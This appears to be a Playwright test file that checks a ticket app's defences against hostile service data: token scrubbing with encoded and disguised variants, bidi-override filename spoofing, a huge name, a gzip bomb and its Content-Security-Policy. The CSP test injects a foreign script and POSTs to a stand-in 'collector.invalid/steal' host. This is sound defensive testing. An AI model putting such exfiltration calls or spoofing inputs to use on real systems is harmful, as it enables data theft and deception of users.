// What a hostile or careless service may send, and the web page's own defences: an answer that
// echoes the token, tickets sharing an id, names with bidirectional overrides, a name of fifty
// million characters, and the Content-Security-Policy the page runs under.
import type { Page } from '@playwright/test';

import {
  BIDI_LAST_NAME,
  BIDI_TICKET_ID,
  DUPLICATED_TICKET_ID,
  HOSTILE_EVENT_ID,
  HUGE_NAME_TICKET_ID,
} from '../sandbox/hostile';
import {
  backButton,
  codeField,
  openSettings,
  retryButton,
  searchField,
  settingsSwitch,
  signInButton,
} from './support/app_driver';
import { CODE_A, SHOWCASE_EVENT, openEvent, signIn, ticketTile, tokensSeen } from './support/door';
import { SANDBOX, cspViolations, expect, test, type SandboxControl } from './support/fixtures';

/**
 * Covers the embedding, override and pop controls U+202A to U+202E and the isolates U+2066 to
 * U+2069. There is no g flag, so the pattern carries no lastIndex from one match to the next.
 */
const BIDI_CONTROLS = /[\u202A-\u202E\u2066-\u2069]/;
const HUGE_NAME_CHARS = 50_000_000;

/**
 * Call it before signing in, as the tests here do, so that the first lists the app loads already
 * hold the requested data.
 */
async function withHostileData(
  sandbox: SandboxControl,
  spec: Record<string, boolean | number>,
): Promise<void> {
  await sandbox.call('POST', 'hostile', spec);
}

/**
 * Reads textContent, the text as it stands in the DOM, so invisible characters and the true length
 * reach the assertions. The first() keeps Playwright's strict mode from failing when several tiles
 * share the id.
 */
async function tileTitle(page: Page, ticketId: bigint): Promise<string> {
  return ticketTile(page, ticketId)
    .first()
    .evaluate((tile) => tile.textContent ?? '');
}

test('the inspector scrubs a token that the service echoes in an answer, on screen and when copied', async ({
  page,
  sandbox,
  context,
}) => {
  await context.grantPermissions(['clipboard-read', 'clipboard-write']);
  await signIn(page);
  const [token] = await tokensSeen(sandbox);
  expect(token).toBeDefined();
  await openSettings(page);
  await settingsSwitch(page, 'debugApi').click();
  await expect(page.getByTestId('top_banner')).toHaveText('Отладка запросов включена');
  await backButton(page, 'settings').click();

  // A 401 page that repeats the request's Authorization header, as some gateways do.
  await sandbox.fault({
    path: 'app/tickets',
    status: 401,
    contentType: 'text/html; charset=utf-8',
    body: `<html><body><h1>401</h1><pre>Authorization: Bearer ${token}</pre><p>token=${token}</p></body></html>`,
  });
  await page.getByTestId(`events.tile.${SHOWCASE_EVENT}`).click();
  await expect(page.getByTestId('tickets.failure')).toBeVisible();

  await page.getByRole('button', { name: 'Инспектор запросов', exact: true }).click();
  await page
    .getByTestId(/^inspector\.call\.\d+$/)
    .filter({ hasText: 'app/tickets' })
    .first()
    .click();
  const body = page.getByTestId('inspector.response.body');
  await expect(body).toContainText('Authorization: Bearer ***');
  await expect(body).toContainText('token=***');
  await page.getByRole('button', { name: 'Копировать', exact: true }).click();
  await expect(page.getByText('Скопировано')).toBeVisible();
  const copied = await page.evaluate(() => navigator.clipboard.readText());
  expect(copied).toContain('token=***');
  const shown = await page.locator('body').innerText();
  for (const text of [copied, shown]) {
    expect(text).not.toContain(token!);
    expect(text).not.toContain(CODE_A);
  }
});

test('the inspector scrubs the token however the service disguises it, and never shows 8 of its characters', async ({
  page,
  sandbox,
  context,
}) => {
  await context.grantPermissions(['clipboard-read', 'clipboard-write']);
  await signIn(page);
  const [token] = await tokensSeen(sandbox);
  expect(token).toBeDefined();
  const t = token!;
  await openSettings(page);
  await settingsSwitch(page, 'debugApi').click();
  await expect(page.getByTestId('top_banner')).toHaveText('Отладка запросов включена');
  await backButton(page, 'settings').click();

  const b64 = (text: string) => Buffer.from(text, 'utf8').toString('base64');
  const disguises = [
    b64(t),
    b64(`Bearer ${t}`),
    t.toUpperCase(),
    [...t].map((c) => `%${c.charCodeAt(0).toString(16).padStart(2, '0')}`).join(''),
    [...t].map((c) => `&#${c.charCodeAt(0)};`).join(''),
    [...t].join('\u200B'),
    t.slice(0, 8),
    t.slice(-10),
  ];
  await sandbox.fault({
    path: 'app/tickets',
    status: 401,
    contentType: 'text/plain; charset=utf-8',
    body: disguises.map((d, i) => `line ${i}: ${d}`).join('\n'),
  });
  await page.getByTestId(`events.tile.${SHOWCASE_EVENT}`).click();
  await expect(page.getByTestId('tickets.failure')).toBeVisible();

  await page.getByRole('button', { name: 'Инспектор запросов', exact: true }).click();
  await page
    .getByTestId(/^inspector\.call\.\d+$/)
    .filter({ hasText: 'app/tickets' })
    .first()
    .click();
  await expect(page.getByTestId('inspector.response.body')).toContainText('line 7: ***');
  await page.getByRole('button', { name: 'Копировать', exact: true }).click();
  await expect(page.getByText('Скопировано')).toBeVisible();
  const copied = await page.evaluate(() => navigator.clipboard.readText());
  const shown = await page.locator('body').innerText();
  for (const text of [copied, shown]) {
    for (const [i, d] of disguises.entries()) expect([i, text.includes(d)]).toEqual([i, false]);
    const folded = text.replace(/\u200B/g, '').toLowerCase();
    for (let i = 0; i + 8 <= t.length; i++) expect(folded).not.toContain(t.slice(i, i + 8).toLowerCase());
  }
  for (let i = 0; i < disguises.length; i++) expect(copied).toContain(`line ${i}: ***`);
});

test('two tickets sharing an id each get a tile of their own, and the counter agrees', async ({
  page,
  sandbox,
}) => {
  await withHostileData(sandbox, { duplicateIds: true });
  await signIn(page);
  await openEvent(page, HOSTILE_EVENT_ID);
  // The total is 3 although there are just two distinct ids, so the pair must not be merged when
  // counting.
  await expect(page.getByTestId('tickets.counter')).toHaveText('1/3');
  await expect(ticketTile(page, DUPLICATED_TICKET_ID)).toHaveCount(2);
  await expect(ticketTile(page, 7002n)).toHaveCount(1);
  for (const name of ['Первый', 'Второй', 'Третий']) {
    await expect(page.getByTestId('tickets.list').getByText(name, { exact: false })).toBeVisible();
  }
  // The second of the pair opens as itself.
  await ticketTile(page, DUPLICATED_TICKET_ID).filter({ hasText: 'Второй' }).click();
  // Both tickets answer to the same id, so a lookup by id alone could open the first of them. The
  // full name proves that the clicked one was opened.
  await expect(page.getByTestId('ticket.name')).toHaveText('Дублев Второй');
});

test('a name with bidirectional overrides is drawn without them, and is found by its stored text', async ({
  page,
  sandbox,
}) => {
  await withHostileData(sandbox, { bidiNames: true });
  await signIn(page);
  await openEvent(page, HOSTILE_EVENT_ID);
  const title = await tileTitle(page, BIDI_TICKET_ID);
  expect(title).not.toMatch(BIDI_CONTROLS);
  // The letters stay in stored order with the controls removed. Under a right-to-left override
  // "exe.gnp" would be displayed as "png.exe".
  expect(title).toContain('ИВАНОВexe.gnp');
  expect(title).toContain('Пётр');

  // Searching goes through the text as received.
  const search = searchField(page);
  // The click gives the field focus, which keyboard.type needs because it types into whatever is
  // focused.
  await search.click();
  await page.keyboard.type(BIDI_LAST_NAME.slice(0, 6));
  await expect(ticketTile(page, BIDI_TICKET_ID)).toBeVisible();

  await ticketTile(page, BIDI_TICKET_ID).click();
  const name = await page.getByTestId('ticket.name').textContent();
  // An exact comparison of the raw text, so even one leftover invisible control would fail it.
  expect(name).toBe('ИВАНОВexe.gnp Пётр');
});

test('a name of fifty million characters is drawn cut, in the tile and on the ticket page', async ({
  page,
  sandbox,
}) => {
  // Decoding an answer of 50 MB takes its time on a busy machine; nothing here waits for a time.
  test.setTimeout(240_000);
  await withHostileData(sandbox, { hugeNameChars: HUGE_NAME_CHARS });
  await signIn(page);
  await page.getByTestId(`events.tile.${HOSTILE_EVENT_ID}`).click();
  const tile = ticketTile(page, HUGE_NAME_TICKET_ID);
  // The long wait covers download and decoding, and stays within the 240 s given to the whole
  // test.
  await expect(tile).toBeVisible({ timeout: 180_000 });
  const title = await tileTitle(page, HUGE_NAME_TICKET_ID);
  // Under 1000 of 50,000,000 characters may reach the DOM. The ellipsis shows that the text was
  // cut, and the other name must still be in the part that is left.
  expect(title.length).toBeLessThan(1000);
  expect(title).toContain('…');
  expect(title).toContain('Огромный');
  // The accessible label is separate from the visible text and needs its own cut. A tile with no
  // label counts as length 0 and passes.
  const label = await tile.getAttribute('aria-label');
  expect(label?.length ?? 0).toBeLessThan(1000);

  await tile.click();
  const name = page.getByTestId('ticket.name');
  await expect(name).toContainText('Огромный', { timeout: 60_000 });
  expect(((await name.textContent()) ?? '').length).toBeLessThan(1000);
  // The page still answers: back to the list, which still holds the ticket.
  await backButton(page, 'ticket').click();
  await expect(tile).toBeVisible();
});

test('the page runs under its Content-Security-Policy, which refuses foreign scripts and requests', async ({
  page,
}) => {
  const response = await page.goto('/');
  // Browsers ignore frame-ancestors in a meta element, so this directive has to come as a header;
  // the rest of the policy is read from the page below.
  expect(response?.headers()['content-security-policy']).toBe("frame-ancestors 'none'");
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  // 'wasm-unsafe-eval' lets WebAssembly compile without also allowing JavaScript's eval.
  expect(policy).toContain("script-src 'self' 'wasm-unsafe-eval'");
  expect(policy).toContain(`connect-src 'self' ${SANDBOX}`);

  // The app itself works under it: sign-in, the list and the search worker.
  await expect(codeField(page)).toBeVisible();
  await codeField(page).pressSequentially(CODE_A);
  await expect(codeField(page)).toHaveValue(CODE_A);
  await signInButton(page).click();
  await openEvent(page, SHOWCASE_EVENT);
  await searchField(page).click();
  await page.keyboard.type('000123');
  await expect(ticketTile(page, 110101)).toBeVisible();
  // An empty record here means that the violations counted further down come from the two foreign
  // attempts.
  expect(await cspViolations(page)).toEqual([]);

  // A foreign script and a request to a host the build does not name are refused and reported.
  const outcome = await page.evaluate(async () => {
    const script = document.createElement('script');
    script.src = 'https://scripts.invalid/x.js';
    document.head.appendChild(script);
    let fetched = 'sent';
    // Names under .invalid never resolve, so a rejected fetch alone could also be a failed lookup.
    // The recorded violations tell the two apart.
    await fetch('https://collector.invalid/steal', { method: 'POST', body: 'x' }).catch(
      () => (fetched = 'refused'),
    );
    return fetched;
  });
  expect(outcome).toBe('refused');
  // Reports arrive asynchronously and in no fixed order, hence the poll and the sort. Only the
  // first word, the directive, is compared; a script element is reported as script-src-elem even
  // where the policy names script-src.
  await expect
    .poll(async () => (await cspViolations(page)).map((v) => v.split(' ')[0]).sort())
    .toEqual(['connect-src', 'script-src-elem']);
  // These two violations were provoked on purpose, so they are taken out of the record.
  await cspViolations(page, { clear: true });
});

test('an answer that inflates without end (a gzip bomb) ends in the failure view, and the retry loads the list', async ({
  page,
  sandbox,
}) => {
  // 4 GiB of spaces behind 20 MB of gzip: read whole, it would take the tab down.
  await sandbox.fault({ path: 'app/tickets', body: 'gzip-bomb', bombBytes: 4 * 1024 ** 3 });
  await signIn(page);
  await page.getByTestId(`events.tile.${SHOWCASE_EVENT}`).click();
  const failure = page.getByTestId('tickets.failure');
  await expect(failure).toBeVisible({ timeout: 120_000 });
  await expect(failure).toContainText('Не удалось загрузить данные');
  // The app stopped reading at its bound and let the connection go.
  await expect
    .poll(async () => (await sandbox.requests({ path: '/app/tickets', method: 'GET' }))[0]?.closedEarly)
    .toBe(true);

  // No fault is cleared first. This one was armed without a times value, and the retry relies on
  // the first call having used it up.
  await retryButton(page).click();
  await expect(page.getByTestId('tickets.counter')).toBeVisible();
});
